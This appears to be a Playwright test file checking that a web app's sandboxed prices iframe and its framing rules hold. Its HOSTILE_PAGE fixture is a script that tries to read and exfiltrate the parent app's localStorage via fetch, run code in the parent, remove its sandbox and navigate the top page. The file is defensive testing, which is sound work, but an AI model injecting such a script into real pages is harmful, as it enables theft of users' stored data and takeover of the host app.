import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';

import type { Route } from 'playwright-core';

import { appTest, shareBrowser } from './harness';

shareBrowser();

const START = { timeout: 20_000 };
const FRAME = '[data-testid="prices_list_page.web_view.frame"]';
// What the app's cross-origin isolated page needs of a framed page before it shows it.
const ISOLATION = {
  'Cross-Origin-Embedder-Policy': 'require-corp',
  'Cross-Origin-Resource-Policy': 'cross-origin',
};
// Chromium's warning for a sandbox that the framed page can take off itself.
const ESCAPABLE_SANDBOX = /can escape its sandboxing/;

/**
 * A prices page turned hostile, as HTML injected into the operator's page would make it. It
 * tries every way out of its frame into the app, sends what it could read of the app's
 * storage to its own host, then reports there how each attempt ended.
 */
const HOSTILE_PAGE = `<!doctype html><html><head><meta charset="utf-8"><title>Prices</title></head>
<body><h1>Prices</h1><script>
  const attempts = {};
  const attempt = (name, escape) => {
    try {
      escape();
      attempts[name] = 'done';
    } catch (error) {
      attempts[name] = 'refused: ' + error.name;
    }
  };
  attempt('read the app storage', () => {
    const stolen = JSON.stringify(Object.entries(parent.localStorage));
    parent.localStorage.setItem('planted', 'by the prices page');
    fetch('/stolen?' + encodeURIComponent(stolen), { mode: 'no-cors' });
  });
  attempt('run code in the app', () => parent.eval('window.ranFromFrame = true'));
  attempt("move the app's address", () => parent.history.pushState(null, '', '/pushed'));
  attempt('take off its own sandbox', () => frameElement.removeAttribute('sandbox'));
  attempt('navigate the app through its own page', () => {
    const link = parent.document.createElement('a');
    link.href = '/app/policy/';
    parent.document.body.append(link);
    link.click();
  });
  attempt('navigate the app from the frame', () => {
    top.location.href = '/app/policy/';
  });
  fetch('/attempts?' + encodeURIComponent(JSON.stringify(attempts)), { mode: 'no-cors' });
</script></body></html>`;

const ATTEMPTS = [
  'read the app storage',
  'run code in the app',
  "move the app's address",
  'take off its own sandbox',
  'navigate the app through its own page',
  'navigate the app from the frame',
];

describe('the prices frame', () => {
  appTest(
    'a hostile prices page reaches nothing of the app',
    { start: 'later', language: 'en' },
    async (app) => {
      const warnings: string[] = [];
      app.page.on('console', (message) => warnings.push(message.text()));
      await app.page.route('**/priceslist/**', (route: Route) =>
        route.fulfill({ contentType: 'text/html', headers: ISOLATION, body: HOSTILE_PAGE }),
      );
      await app.byTestId('home_page').waitFor(START);
      // The app's own address for the tab, the one move of its page that is allowed.
      const pricesAddress = `${app.server.url}/prices`;
      const moves: string[] = [];
      app.page.on('framenavigated', (frame) => {
        if (frame === app.page.mainFrame()) moves.push(frame.url());
      });
      const sandbox = async () => (await app.page.$(FRAME))?.getAttribute('sandbox');

      const sent: string[] = [];
      app.page.on('request', (request) => sent.push(new URL(request.url()).pathname));
      const report = app.page.waitForRequest((request) => request.url().includes('/attempts?'));
      await app.byTestId('main_page.tab.3').click();
      const query = new URL((await report).url()).search.slice(1);
      const attempts = JSON.parse(decodeURIComponent(query)) as Record<string, string>;

      // Each attempt was stopped where it began.
      expect(Object.keys(attempts)).toEqual(ATTEMPTS);
      expect(Object.entries(attempts).filter(([, outcome]) => outcome === 'done')).toEqual([]);
      // And nothing of it shows on the app's side.
      const seen = await app.page.evaluate(() => ({
        planted: localStorage.getItem('planted'),
        ran: (window as { ranFromFrame?: boolean }).ranFromFrame ?? null,
      }));
      expect(seen).toEqual({ planted: null, ran: null });
      expect(sent.filter((path) => path === '/stolen')).toEqual([]);
      const sandboxLeft = await sandbox();
      expect(sandboxLeft).toMatch(/allow-scripts/);
      expect(sandboxLeft).not.toMatch(/allow-same-origin/);
      expect(moves.filter((url) => url !== pricesAddress)).toEqual([]);
      expect(app.page.url()).toBe(pricesAddress);
      await app.byTestId('prices_list_page').waitFor();
      expect(warnings.filter((text) => ESCAPABLE_SANDBOX.test(text))).toEqual([]);
    },
  );
});

/** A page of another origin on this machine that frames `sources`, until closed. */
async function strangerFraming(
  sources: readonly string[],
): Promise<{ url: string; close(): Promise<void> }> {
  const page = sources.map((src) => `<iframe src="${src}"></iframe>`).join('');
  const server = createServer((_request, response) => {
    response.writeHead(200, { 'Content-Type': 'text/html' }).end(page);
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  return {
    url: `http://localhost:${(server.address() as AddressInfo).port}/`,
    close: () => new Promise((resolve) => server.close(() => resolve())),
  };
}

describe('framing', () => {
  appTest(
    'another site can frame neither the app nor the prices page',
    { start: 'later' },
    async (app) => {
      const framed = [
        { src: `${app.server.url}/`, drawn: '#root' },
        { src: `${app.server.url}/priceslist/jordan?app=1`, drawn: '#countries' },
      ];
      const stranger = await strangerFraming(framed.map(({ src }) => src));
      // A context of its own: what is refused there is the point, not a fault of the app.
      const context = await app.context.browser()?.newContext();
      if (!context) throw new Error('the context has no browser');
      try {
        const page = await context.newPage();
        // Its load waits for the frames' own.
        await page.goto(stranger.url);
        const frames = page.frames().slice(1);
        expect(frames).toHaveLength(framed.length);
        for (const [index, { src, drawn }] of framed.entries()) {
          expect(frames[index].url()).not.toBe(src);
          await expect(frames[index].locator(drawn).count()).resolves.toBe(0);
        }
      } finally {
        await context.close();
        await stranger.close();
      }
    },
  );
});
